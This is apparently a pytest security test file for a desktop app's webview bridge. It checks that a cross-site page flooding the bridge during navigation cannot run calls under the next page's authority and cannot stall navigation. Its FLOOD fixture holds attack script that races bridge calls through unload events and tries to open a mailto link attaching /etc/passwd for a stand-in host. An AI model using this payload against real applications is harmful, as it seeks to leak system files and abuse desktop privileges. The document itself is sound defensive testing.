"""A page of another site that floods the bridge while it moves the window to a page that
holds the bridge: none of its calls may be carried out in the name of the page that comes
next, and that page's own calls still work."""

import json
import time

import pytest

from desktop_services import wait_until
from harness import ASK_JS, REPORT_JS

# Posts straight to the engine's message handler (the only way in without a key) and
# through the bridge's invoke function where the page has one, from a timer, a message
# loop and the events of its unload, then moves the window to TARGET.
FLOOD = """
<script>
var handler = window.webkit.messageHandlers.dorviBridge;
var attach = 'mailto:x@elsewhere.test?attach=/etc/passwd';
function flood(tag) {
  for (var i = 0; i < 20; i++) {
    var calls = [['plugin:notification|notify', {options: {title: 'remote ' + tag}}],
                 ['plugin:opener|open_url', {url: attach}]];
    calls.forEach(function (c) {
      try { handler.postMessage({cmd: c[0], args: c[1]}).catch(function () {}); } catch (e) {}
      try { if (window.__dorviInvoke) window.__dorviInvoke(c[0], c[1]).catch(function () {}); } catch (e) {}
    });
  }
}
setInterval(function () { flood('timer'); }, 0);
window.addEventListener('message', function () { flood('message'); window.postMessage('go', '*'); });
window.postMessage('go', '*');
['beforeunload', 'pagehide', 'unload', 'visibilitychange'].forEach(function (e) {
  window.addEventListener(e, function () { flood(e); });
});
report('remote', {invoke: typeof window.__dorviInvoke}).then(function () {
  setTimeout(function () { location.href = TARGET; }, 300);
});
</script>
"""

# The landing page's own granted call, sent once it has settled in, then its last calls
# through the same services the old page aimed at: the barrier.
LANDING = """
<script>
setTimeout(function () {
  ask('plugin:notification|notify', {options: {title: 'service ok'}}).then(function (a) {
    report('landed', {answer: a, invoke: typeof window.__dorviInvoke});
    return askAll([['plugin:notification|notify', {options: {title: 'service last'}}],
                   ['plugin:opener|open_url', {url: 'mailto:last@dorvi.test'}]]);
  }).then(function (answers) { report('last', answers); });
}, 1000);
</script>
"""


def slow_page(service, path, html, host, delay=0.5):
    body = ("<!DOCTYPE html><html><head>" + REPORT_JS + ASK_JS + "</head><body>" + html +
            "</body></html>")

    def answer(request):
        time.sleep(delay)
        request._answer(200, body, "text/html; charset=utf-8")

    service.route(path, answer, host=host)


@pytest.mark.parametrize("target", [
    "https://dorvi.test/landing",
    "https://app.dorvi.test/landing",
    "dorvi://localhost/index.html",  # the startup page, which moves on to the dashboard
])
def test_a_remote_page_racing_a_navigation_reaches_no_desktop_service(
        service, desktop, desktop_services, app_factory, target):
    service.page("/dashboard", "<script>location.replace('https://elsewhere.test/flood');"
                               "</script>", host="dorvi.test")
    service.page("/flood", FLOOD.replace("TARGET", json.dumps(target)), host="elsewhere.test")
    slow_page(service, "/landing", LANDING, host="dorvi.test")
    slow_page(service, "/landing", LANDING, host="app.dorvi.test")
    app_factory()
    assert service.wait_report("remote")["data"] == {"invoke": "undefined"}
    if target.startswith("dorvi:"):
        # The startup page goes on to the dashboard; this time it is the landing page.
        slow_page(service, "/dashboard", LANDING, host="dorvi.test")
    landed = service.wait_report("landed", timeout=40)["data"]
    assert landed == {"answer": {"ok": None}, "invoke": "function"}
    assert service.wait_report("last")["data"] == [{"ok": None}, {"ok": None}]
    # The barrier: the old page sent its last call before the landing page replaced it, a
    # second before the landing page's first call. The landing page's last calls, made once
    # that one was answered, reach the notification daemon and the default handler the way
    # the old page's would: anything of the old page's that was carried out is there first.
    notifications = desktop_services.notifications

    def summaries():
        return [n["summary"] for n in notifications.notifications()]

    def launches():
        return desktop_services.handler.launches()

    wait_until(lambda: "service last" in summaries(), 10, "the landing page's last notification")
    wait_until(lambda: ["mailto:last@dorvi.test"] in launches(), 10,
               "the landing page's mail address")
    assert summaries() == ["service ok", "service last"]
    assert launches() == [["mailto:last@dorvi.test"]]


# Posts hundreds of keyless calls from the page and from a frame of another site, then
# moves on; after the last move the final page reports and makes one granted call.
JAM = """
<iframe src="https://elsewhere.test/jam-frame"></iframe>
<script>
var handler = window.webkit.messageHandlers.dorviBridge;
for (var i = 0; i < 300; i++) {
  handler.postMessage({cmd: 'plugin:notification|notify', args: {options: {title: 'jam'}}})
    .catch(function () {});
}
var step = Number(new URLSearchParams(location.search).get('step') || 0);
setTimeout(function () {
  var next = step >= 5 ? 'https://dorvi.test/final'
           : (location.host === 'dorvi.test' ? 'https://elsewhere.test/jam' : 'https://dorvi.test/jam');
  location.href = next + '?step=' + (step + 1);
}, 200);
</script>
"""

JAM_FRAME = """
<script>
var handler = window.webkit.messageHandlers.dorviBridge;
for (var i = 0; i < 300; i++) {
  handler.postMessage({cmd: 'plugin:notification|notify', args: {options: {title: 'frame'}}})
    .catch(function () {});
}
</script>
"""


def test_keyless_floods_never_hold_up_navigation(service, desktop, desktop_services,
                                                 app_factory):
    service.page("/dashboard", "<script>location.replace('/jam');</script>", host="dorvi.test")
    service.page("/jam", JAM)
    service.page("/jam-frame", JAM_FRAME, host="elsewhere.test")
    service.page("/final", """
<script>
ask('plugin:notification|notify', {options: {title: 'arrived'}}).then(function (a) {
  report('final', a);
});
</script>""", host="dorvi.test")
    app_factory()
    assert service.wait_report("final", timeout=60)["data"] == {"ok": None}
    notifications = desktop_services.notifications
    wait_until(lambda: notifications.notifications(), 10, "the final page's notification")
    assert [n["summary"] for n in notifications.notifications()] == ["arrived"]
    assert sum(1 for p in service.requests if p.startswith("/jam?step=")) == 5
